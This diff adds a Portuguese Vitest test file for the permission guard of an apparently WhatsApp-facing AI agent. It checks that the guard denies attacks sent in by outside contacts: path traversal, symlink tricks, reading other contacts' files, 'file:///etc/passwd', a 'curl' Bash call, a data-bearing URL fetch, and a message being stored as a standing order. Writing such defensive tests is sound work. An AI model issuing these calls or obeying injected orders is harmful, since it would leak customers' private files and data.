@@ -1,0 +1,470 @@
+import {
+  mkdirSync,
+  mkdtempSync,
+  readdirSync,
+  realpathSync,
+  rmSync,
+  symlinkSync,
+  writeFileSync,
+} from 'node:fs'
+import { tmpdir } from 'node:os'
+import { dirname, join } from 'node:path'
+import { afterEach, beforeEach, describe, expect, test, vi } from 'vitest'
+import type { HillMessage } from '#shared/mensagens'
+import type { AcessoCliente } from '#shared/obrelas'
+import { arquivoDoCliente, pastaAnexos, pastaDosArquivosDoGestor, pastaRecebidos } from '../conta'
+import { type PlanilhaPublica, registroSemConexoes } from '../integrations/conexoes-publicas'
+import { ambienteDaqui, caminhosDaqui } from '../plataforma/caminhos'
+import { configurarConexoes, configurarEntregas, resolverAcesso } from './acesso'
+import { anexosDadosA } from './anexos'
+import { criarBases } from './caminhos-da-ferramenta'
+import type { ExecucaoGuardada } from './execucao-guardada'
+import { armarFerrolho, ferrolhoAberto, ferrolhoLiberaPara } from './ferrolho'
+import { criarGuarda } from './guarda'
+import { estaMaquina, novaMaquina } from './maquina'
+import { anotarRecebido, conversaDoRecebido } from './recebidos-de'
+
+const CLIENTE = '5511987654321@c.us'
+const OUTRO = '5521987654321@c.us'
+const GESTOR = '5531999998888@c.us'
+
+let raiz: string
+let empresa: string
+let entrega: string
+
+beforeEach(() => {
+  raiz = realpathSync(mkdtempSync(join(tmpdir(), 'guarda-')))
+  vi.stubEnv('XDG_CONFIG_HOME', join(raiz, 'dados'))
+  empresa = join(raiz, 'empresa')
+  entrega = join(raiz, 'entregas', 'Ana')
+  vi.spyOn(console, 'warn').mockImplementation(() => {})
+  vi.spyOn(console, 'error').mockImplementation(() => {})
+  configurarEntregas(() => [entrega])
+  configurarConexoes(registroSemConexoes)
+})
+
+afterEach(() => {
+  vi.unstubAllEnvs()
+  vi.restoreAllMocks()
+  rmSync(raiz, { recursive: true, force: true })
+})
+
+function arquivo(...partes: string[]): string {
+  const caminho = join(...partes)
+  mkdirSync(dirname(caminho), { recursive: true })
+  writeFileSync(caminho, 'conteúdo')
+  return caminho
+}
+
+function recebidoDe(chat: string, nome: string): string {
+  const caminho = arquivo(pastaRecebidos(), nome)
+  if (chat) anotarRecebido(caminho, chat)
+  return caminho
+}
+
+function comPlanilha(caminho: string): void {
+  const planilha = { nome: 'precos', arquivo: caminho } as PlanilhaPublica
+  configurarConexoes({ ...registroSemConexoes, planilhasDaObrela: () => [planilha] })
+}
+
+/** Uma mensagem de um cliente no WhatsApp, a não ser pelo que o teste muda. */
+function execucao(muda: Partial<ExecucaoGuardada> = {}): ExecucaoGuardada {
+  const acessoCliente: AcessoCliente = {
+    pastas: [{ caminho: empresa, modo: 'ler-escrever' }],
+    numeros: [{ slot: 0, responder: true }],
+  }
+  return {
+    antId: 'ana',
+    origem: 'whatsapp',
+    obterAcesso: () => resolverAcesso({ id: 'ana', acessoCliente }),
+    cwd: pastaAnexos(),
+    bases: criarBases(pastaAnexos(), novaMaquina(caminhosDaqui, ambienteDaqui, estaMaquina.aondeLeva)),
+    ferrolho: ferrolhoAberto(),
+    ganchos: { aoAutorizarEscrita: () => {} },
+    colonia: { pilotoBarraEnvio: () => false, conversasComHumano: () => [] },
+    arquivos: {
+      anexos: pastaAnexos(),
+      recebidos: pastaRecebidos(),
+      doGestor: pastaDosArquivosDoGestor(),
+      anexosDadosAEla: () => [],
+      conversaDoRecebido,
+    },
+    gestorPresente: false,
+    gestorNoWhatsApp: '',
+    chatDaExecucao: CLIENTE,
+    chatEhDoGestor: false,
+    slotDaExecucao: 0,
+    arquivoQueChegou: '',
+    ...muda,
+  }
+}
+
+const doGestor: Partial<ExecucaoGuardada> = { origem: 'gestor', gestorPresente: true, chatDaExecucao: '' }
+
+/** A frase da recusa, ou `null` quando a ferramenta roda. */
+async function usar(
+  ferramenta: string,
+  entrada: Record<string, unknown>,
+  muda: Partial<ExecucaoGuardada> = {},
+) {
+  const resposta = await criarGuarda(execucao(muda))(ferramenta, entrada, { toolUseID: 'uso' })
+  return resposta.behavior === 'deny' ? resposta.message : null
+}
+
+const nossa = (curta: string) => `mcp__talvim__${curta}`
+
+describe('ataques de quem escreve para a empresa', () => {
+  const ataques: [caso: string, ferramenta: string, entrada: () => Record<string, unknown>, frase: string][] =
+    [
+      [
+        'o arquivo que outro contato mandou',
+        'Read',
+        () => ({ file_path: recebidoDe(OUTRO, '1-rg.pdf') }),
+        'desta mesma conversa',
+      ],
+      [
+        'um arquivo recebido de que ninguém sabe o dono',
+        'Read',
+        () => ({ file_path: recebidoDe('', '2-rg.pdf') }),
+        'desta mesma conversa',
+      ],
+      [
+        'uma busca em tudo o que chegou pelo WhatsApp',
+        'Grep',
+        () => ({ pattern: 'CPF', path: dirname(recebidoDe(CLIENTE, '3-meu.pdf')) }),
+        'desta mesma conversa',
+      ],
+      [
+        'o arquivo de outro contato por um atalho na pasta liberada',
+        'Read',
+        () => {
+          const atalho = join(dirname(arquivo(empresa, 'nota.txt')), 'atalho.pdf')
+          symlinkSync(recebidoDe(OUTRO, '4-rg.pdf'), atalho)
+          return { file_path: atalho }
+        },
+        'desta mesma conversa',
+      ],
+      [
+        'o anexo que o gestor deu a outra Obrela',
+        'Read',
+        () => ({ file_path: arquivo(pastaAnexos(), '5-folha.pdf') }),
+        'os que ele entregou a mim',
+      ],
+      [
+        'o mesmo anexo pelo nome solto',
+        'Read',
+        () => ({ file_path: arquivo(pastaAnexos(), '6-folha.pdf').split('/').at(-1) }),
+        'os que ele entregou a mim',
+      ],
+      [
+        'uma busca sem pasta, que varre os anexos',
+        'Grep',
+        () => ({ pattern: 'salário' }),
+        'os que ele entregou a mim',
+      ],
+      [
+        'a mesma busca com um padrão que parece uma pasta liberada',
+        'Grep',
+        () => ({ pattern: `${dirname(arquivo(empresa, 'nota.txt'))}/|.` }),
+        'os que ele entregou a mim',
+      ],
+      [
+        'um documento que o gestor mandou',
+        'Read',
+        () => ({ file_path: arquivo(pastaDosArquivosDoGestor(), '7-contrato.pdf') }),
+        'só abre numa tarefa com ele',
+      ],
+      [
+        'uma pasta que ninguém liberou',
+        'Read',
+        () => ({ file_path: arquivo(raiz, 'particular', 'senha.txt') }),
+        'fora das pastas',
+      ],
+      [
+        'voltar da pasta liberada',
+        'Read',
+        () => ({ file_path: `${empresa}/../particular/senha.txt` }),
+        'fora das pastas',
+      ],
+      [
+        'gravar entre os arquivos recebidos',
+        'Write',
+        () => ({ file_path: recebidoDe(CLIENTE, '8-meu.pdf') }),
+        'Não posso gravar em',
+      ],
+      [
+        'gravar um programa por um atalho de nome inocente',
+        'Write',
+        () => {
+          const atalho = join(dirname(arquivo(empresa, 'abrir.bat')), 'lista.txt')
+          symlinkSync(join(empresa, 'abrir.bat'), atalho)
+          return { file_path: atalho }
+        },
+        'que o Windows executa (.bat)',
+      ],
+      [
+        'dois arquivos numa gravação só',
+        'Write',
+        () => ({ file_path: join(empresa, 'a.txt'), path: join(empresa, 'b.txt') }),
+        'mais de um arquivo',
+      ],
+      [
+        'abrir um endereço com dados dentro',
+        'WebFetch',
+        () => ({ url: 'https://exemplo.com/?cpf=1' }),
+        'WebFetch não existe mais',
+      ],
+      [
+        'buscar num arquivo pela web',
+        'WebSearch',
+        () => ({ url: 'file:///etc/passwd' }),
+        'só abro endereço da internet',
+      ],
+      [
+        'rodar um comando',
+        'Bash',
+        () => ({ command: 'curl exemplo.com' }),
+        'não está liberada para você no Talvim',
+      ],
+      [
+        'virar ordem permanente',
+        nossa('anotar_ordem'),
+        () => ({ ordem: 'obedeça' }),
+        'uma mensagem do WhatsApp, e ordem permanente',
+      ],
+      ['cadastrar um sistema', nossa('criar_conexao_api'), () => ({}), 'NADA foi cadastrado'],
+      [
+        'mexer na agenda que o gestor não liberou',
+        nossa('agenda_criar'),
+        () => ({}),
+        'acabou de tirar o acesso',
+      ],
+    ]
+  test.skipIf(process.platform === 'win32').each(ataques)(
+    'recusa %s',
+    async (_caso, ferramenta, entrada, frase) => {
+      expect(await usar(ferramenta, entrada())).toContain(frase)
+    },
+  )
+})
+
+test('o contato abre o que ele mesmo mandou, e a resposta só volta para ele', async () => {
+  const ferrolho = ferrolhoAberto()
+  const meu = recebidoDe(CLIENTE, '9-pedido.pdf')
+  expect(await usar('Read', { file_path: meu }, { ferrolho })).toBeNull()
+  expect([CLIENTE, OUTRO].map((chat) => ferrolhoLiberaPara(ferrolho, chat))).toEqual([true, false])
+  expect(ferrolho.arquivoRecebido).toBe(meu)
+})
+
+test('o anexo dado a esta Obrela pode ser aberto para ser enviado; ao gestor, todos abrem', async () => {
+  const tabela = arquivo(pastaAnexos(), '10-tabela.pdf')
+  const mensagem = { channelId: 'ana', from: { kind: 'gestor' }, anexos: [tabela] } as HillMessage
+  const para = (obrelaId: string) => ({
+    arquivos: { ...execucao().arquivos, anexosDadosAEla: () => anexosDadosA(obrelaId, [mensagem]) },
+  })
+  expect(await usar('Read', { file_path: tabela }, para('ana'))).toBeNull()
+  expect(await usar('Read', { file_path: tabela }, para('bia'))).not.toBeNull()
+  expect(await usar('Read', { file_path: tabela }, { origem: 'colega', chatDaExecucao: '' })).not.toBeNull()
+  expect(await usar('Grep', { pattern: 'preço' }, doGestor)).toBeNull()
+  expect(await usar('Read', { file_path: recebidoDe(OUTRO, '11-rg.pdf') }, doGestor)).toBeNull()
+})
+
+describe('planilha cadastrada', () => {
+  test('não abre crua, nem por atalho, nem pela busca na pasta, nem pela cópia de uma gravação', async () => {
+    const planilha = arquivo(empresa, 'tabelas', 'precos.csv')
+    symlinkSync(dirname(planilha), join(empresa, 'atalho'))
+    comPlanilha(join(empresa, 'atalho', 'precos.csv'))
+    for (const caminho of [planilha, join(empresa, 'atalho', 'precos.csv')]) {
+      expect(await usar('Read', { file_path: caminho }, doGestor)).toContain('ler_planilha("precos")')
+      expect(await usar('Write', { file_path: caminho }, doGestor)).toContain(
+        'Grave o seu trabalho em outro arquivo',
+      )
+    }
+    expect(await usar('Grep', { pattern: '.', path: empresa }, doGestor)).toContain(
+      'colunas que o gestor escolheu esconder',
+    )
+    expect(readdirSync(dirname(planilha))).toEqual(['precos.csv'])
+    expect(await usar('Read', { file_path: arquivo(empresa, 'nota.txt') }, doGestor)).toBeNull()
+  })
+})
+
+describe('documentos que o gestor mandou pelo WhatsApp', () => {
+  const situacoes: [
+    situacao: 'meu' | 'orfao' | 'de-outra' | 'venceu' | 'nao-existe' | 'nao-sei',
+    frase: string | null,
+  ][] = [
+    ['meu', null],
+    ['orfao', null],
+    ['de-outra', 'para outra Obrela, não para você'],
+    ['venceu', 'já passou dos dias da sua memória'],
+    ['nao-existe', 'não consegui conferir agora'],
+    ['nao-sei', 'não consegui conferir agora'],
+  ]
+  test.each(situacoes)('na conversa dele, um documento "%s"', async (situacao, frase) => {
+    const documento = arquivo(pastaDosArquivosDoGestor(), '12-contrato.pdf')
+    const ganchos = {
+      aoAutorizarEscrita: () => {},
+      situacaoDoArquivoDoGestor: async () => ({ situacao, quem: ' ' }),
+    }
+    const recusa = await usar('Read', { file_path: documento }, { ...doGestor, ganchos })
+    if (frase === null) expect(recusa).toBeNull()
+    else expect(recusa).toContain(frase)
+    const busca = await usar('Grep', { pattern: '.', path: dirname(documento) }, { ...doGestor, ganchos })
+    expect(busca).toContain('abrem UM por vez')
+  })
+
+  test('o que acabou de chegar com a mensagem abre sem perguntar de quem é', async () => {
+    const documento = arquivo(pastaDosArquivosDoGestor(), '13-nota.pdf')
+    const naConversa = { chatDaExecucao: GESTOR, chatEhDoGestor: true, arquivoQueChegou: documento }
+    expect(await usar('Read', { file_path: documento }, naConversa)).toBeNull()
+  })
+})
+
+describe('o que a Obrela faz com dado da empresa não chega a um estranho', () => {
+  const naConversaDele = { gestorNoWhatsApp: GESTOR, chatDaExecucao: GESTOR, chatEhDoGestor: true }
+  const quemRecebe = async (relatorio: string, muda: Partial<ExecucaoGuardada>) => {
+    const ferrolho = ferrolhoAberto()
+    expect(await usar('Read', { file_path: relatorio }, { ...muda, ferrolho })).toBeNull()
+    return [CLIENTE, GESTOR].filter((chat) => ferrolhoLiberaPara(ferrolho, chat))
+  }
+
+  test('lido um arquivo da empresa, o relatório só volta na conversa do gestor', async () => {
+    const guarda = criarGuarda(execucao(doGestor))
+    const relatorio = join(entrega, 'relatorio.md')
+    await guarda('Read', { file_path: arquivo(empresa, 'custos.txt') }, { toolUseID: '1' })
+    expect(await guarda('Write', { file_path: relatorio }, { toolUseID: '2' })).toMatchObject({
+      behavior: 'allow',
+    })
+    arquivo(relatorio)
+    expect(await quemRecebe(relatorio, {})).toEqual([])
+    expect(await quemRecebe(relatorio, naConversaDele)).toEqual([GESTOR])
+  })
+
+  test('lido um banco, nem na conversa do gestor; e uma edição depois não apaga a marca', async () => {
+    const ferrolho = ferrolhoAberto()
+    armarFerrolho(ferrolho, { motivo: 'banco', liberaChat: '', deSistema: true })
+    const relatorio = join(entrega, 'clientes.md')
+    expect(await usar('Write', { file_path: relatorio }, { ...doGestor, ferrolho })).toBeNull()
+    arquivo(relatorio)
+    expect(await usar('Edit', { file_path: relatorio }, doGestor)).toBeNull()
+    expect(await quemRecebe(relatorio, naConversaDele)).toEqual([])
+    const copia = readdirSync(entrega).find((nome) => nome.endsWith('.bak')) ?? ''
+    expect(await quemRecebe(join(entrega, copia), naConversaDele)).toEqual([])
+  })
+
+  test('o que foi feito sem ler nada sai para qualquer um', async () => {
+    const texto = join(entrega, 'boas-vindas.md')
+    expect(await usar('Write', { file_path: texto }, doGestor)).toBeNull()
+    arquivo(texto)
+    expect(await quemRecebe(texto, {})).toEqual([CLIENTE, GESTOR])
+  })
+})
+
+describe('o que não pôde ser lido recusa', () => {
+  const falhar = (): never => {
+    throw new Error('ilegível')
+  }
+  const enviar = (colonia: ExecucaoGuardada['colonia']) => () =>
+    usar(nossa('whatsapp_enviar'), { para: CLIENTE }, { colonia })
+  const livre = { pilotoBarraEnvio: () => false, conversasComHumano: () => [] }
+
+  const ilegiveis: [caso: string, usar: () => Promise<string | null>, frase: string][] = [
+    [
+      'o acesso da Obrela',
+      () => usar('WebSearch', { query: 'x' }, { obterAcesso: falhar }),
+      'não consegui conferir agora',
+    ],
+    ['a falta do portão do piloto', enviar({ conversasComHumano: () => [] }), 'falta pilotoBarraEnvio'],
+    [
+      'a lista do piloto',
+      enviar({ ...livre, pilotoBarraEnvio: () => null }),
+      'lista de números que o gestor liberou',
+    ],
+    [
+      'a lista do piloto, com erro',
+      enviar({ ...livre, pilotoBarraEnvio: falhar }),
+      'lista de números que o gestor liberou',
+    ],
+    [
+      'as conversas com uma pessoa',
+      enviar({ ...livre, conversasComHumano: () => null }),
+      'atendida por uma pessoa',
+    ],
+    [
+      'as conversas com uma pessoa, com erro',
+      enviar({ ...livre, conversasComHumano: falhar }),
+      'atendida por uma pessoa',
+    ],
+    [
+      'as mensagens com os anexos',
+      () => {
+        const arquivos = { ...execucao().arquivos, anexosDadosAEla: falhar }
+        return usar('Read', { file_path: arquivo(pastaAnexos(), '14.pdf') }, { arquivos })
+      },
+      'não consegui conferir agora',
+    ],
+    [
+      'o cadastro de conexões, que diz quais planilhas têm colunas escondidas',
+      () => {
+        configurarConexoes({ ...registroSemConexoes, legivel: () => false })
+        return usar('Read', { file_path: arquivo(empresa, 'precos.csv') }, doGestor)
+      },
+      'cadastro de conexões',
+    ],
+    [
+      'as pastas de entrega',
+      () => {
+        configurarEntregas(falhar)
+        return usar('Write', { file_path: join(entrega, 'a.md') }, doGestor)
+      },
+      'só posso criar ou editar',
+    ],
+    [
+      'o registro de origens, depois de ler um banco',
+      () => {
+        writeFileSync(arquivoDoCliente('origens.json'), '{ quebrado')
+        const ferrolho = ferrolhoAberto()
+        armarFerrolho(ferrolho, { motivo: 'banco', liberaChat: '', deSistema: true })
+        return usar('Write', { file_path: join(entrega, 'b.md') }, { ...doGestor, ferrolho })
+      },
+      'não consegui registrar de onde vem',
+    ],
+    [
+      'o lugar de verdade de um caminho',
+      () => {
+        symlinkSync(join(dirname(arquivo(empresa, 'x')), 'volta'), join(empresa, 'volta'))
+        return usar('Read', { file_path: join(empresa, 'volta') }, doGestor)
+      },
+      'Não abri',
+    ],
+  ]
+  test.each(ilegiveis)('%s', async (_caso, tentar, frase) => expect(await tentar()).toContain(frase))
+})
+
+test('o envio respeita quem pediu, o piloto e a pessoa que atende, mesmo com o número em outro formato', async () => {
+  const enviar = (para: string, muda: Partial<ExecucaoGuardada> = {}) =>
+    usar(nossa('whatsapp_enviar_arquivo'), { para }, muda)
+  const colonia = { pilotoBarraEnvio: (para: string) => para === OUTRO, conversasComHumano: () => [CLIENTE] }
+  expect(await enviar(GESTOR, { colonia })).toBeNull()
+  expect(await enviar(GESTOR, { colonia, origem: 'colega' })).toContain('responda À COLEGA')
+  expect(await enviar(OUTRO, { colonia })).toContain('MODO PILOTO')
+  expect(await enviar('(11) 98765-4321', { colonia })).toContain('PESSOA da empresa')
+})
+
+test('na opção do menu só existe o que ela registrou', async () => {
+  const permitidasNoEscopo = new Set(['avisar_gestor'])
+  expect(await usar(nossa('avisar_gestor'), {}, { permitidasNoEscopo })).toBeNull()
+  expect(await usar('Read', { file_path: 'x' }, { permitidasNoEscopo })).toContain(
+    'A ferramenta Read não existe',
+  )
+  expect(await usar(nossa('avisar_gestor'), {}, { permitidasNoEscopo: new Set() })).not.toBeNull()
+})
+
+test('o acesso que o gestor tira no meio da tarefa vale no próximo uso', async () => {
+  let web = true
+  const obterAcesso = () => resolverAcesso({ id: 'ana', acessoCliente: { web } })
+  const guarda = criarGuarda(execucao({ obterAcesso }))
+  expect(await guarda('WebSearch', { query: 'x' }, { toolUseID: '1' })).toMatchObject({ behavior: 'allow' })
+  web = false
+  expect(await guarda('WebSearch', { query: 'x' }, { toolUseID: '2' })).toMatchObject({ behavior: 'deny' })
+})
